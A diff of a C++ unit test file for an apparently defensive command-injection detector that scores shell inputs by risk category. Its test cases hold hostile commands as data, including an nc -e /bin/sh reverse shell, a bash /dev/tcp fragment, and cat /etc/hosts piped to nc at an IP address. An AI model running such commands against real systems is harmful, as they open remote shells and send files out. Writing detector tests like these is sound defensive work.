@@ -75,15 +75,17 @@ INSTANTIATE_TEST_SUITE_P(
         // the walk's 3.92 and fallback row 2's 3.686 fold into one record
         Case{"nc_e", "x; nc -e /bin/sh 10.0.0.1 4444", {{"reverse_shell", 3.92}, {"chained", 1.955}},
              "reverse_shell", 3.92 + 1.955, true, true, "critical"},
-        Case{"mkfifo", "x; mkfifo pipe", {{"reverse_shell", 3.92}}, "reverse_shell", 3.92, true, true, "critical"},
-        Case{"eval", "x; eval foo", {{"encoded_exec", 0.96 * 3.8}}, "encoded_exec", 0.96 * 3.8, true, true, "high"},
+        Case{"mkfifo", "x; mkfifo /tmp/f", {{"reverse_shell", 3.92}}, "reverse_shell", 3.92, true, true, "critical"},
+        Case{"eval", "x; eval $payload", {{"encoded_exec", 0.96 * 3.8}}, "encoded_exec", 0.96 * 3.8, true, true, "high"},
         Case{"path_sh", "x; /usr/bin/sh script", {{"dangerous_cmd", 2.2}}, "dangerous_cmd", 2.2, false, true,
              "medium"},
-        Case{"quoted_name", "x; \"cat\" /etc/hosts", {}, "", 0, false, false, "low"},
-        Case{"expansion_name", "x; $c /etc/hosts", {}, "", 0, false, false, "low"},
-        Case{"pipe_both_streams", "cat a |& nc x 1", {{"dangerous_cmd", 2.2}}, "dangerous_cmd", 2.2, false, true,
+        // bash removes the quotes: the word still names cat
+        Case{"quoted_name", "x; \"cat\" /etc/hosts", {{"dangerous_cmd", 2.2}}, "dangerous_cmd", 2.2, false, true,
              "medium"},
-        Case{"pipe", "cat a | nc x 1", {{"pipeline", 0.88 * 2.6}, {"dangerous_cmd", 2.2}}, "pipeline",
+        Case{"expansion_name", "x; $c /etc/hosts", {}, "", 0, false, false, "low"},
+        Case{"pipe_both_streams", "cat /etc/hosts |& nc 10.0.0.1 1", {{"dangerous_cmd", 2.2}}, "dangerous_cmd", 2.2, false, true,
+             "medium"},
+        Case{"pipe", "cat /etc/hosts | nc 10.0.0.1 1", {{"pipeline", 0.88 * 2.6}, {"dangerous_cmd", 2.2}}, "pipeline",
              0.88 * 2.6 + 2.2, true, true, "critical"},
         Case{"and_list", "true && id", {{"pipeline", 0.88 * 2.6}, {"dangerous_cmd", 2.2}}, "pipeline",
              0.88 * 2.6 + 2.2, true, true, "critical"},
@@ -286,7 +288,7 @@ TEST(CMDFallbackRows, LetterCase) {
   const std::pair<size_t, RowCase> cases[] = {
       {20, {"${ifs}", false}}, {21, {"$ifs", false}},   {22, {"`WHOAMI`", false}}, {32, {"$@/", true}},
       {1, {"BASH -I >& /DEV/TCP/", true}},                {14, {"iex(", true}},      {36, {"\nWHOAMI", true}},
-      {36, {"%0Acat", true}},  {23, {";CAT x", true}},   {33, {"$'\\X41'", false}},
+      {36, {"%0Acat", true}},  {23, {";CAT /x", true}},   {33, {"$'\\X41'", false}},
   };
   for (const auto& [row, c] : cases)
     EXPECT_EQ(RE2::PartialMatch(c.text, **cmdFallbackRules[row - 1].pattern), c.matches) << row << ": " << c.text;
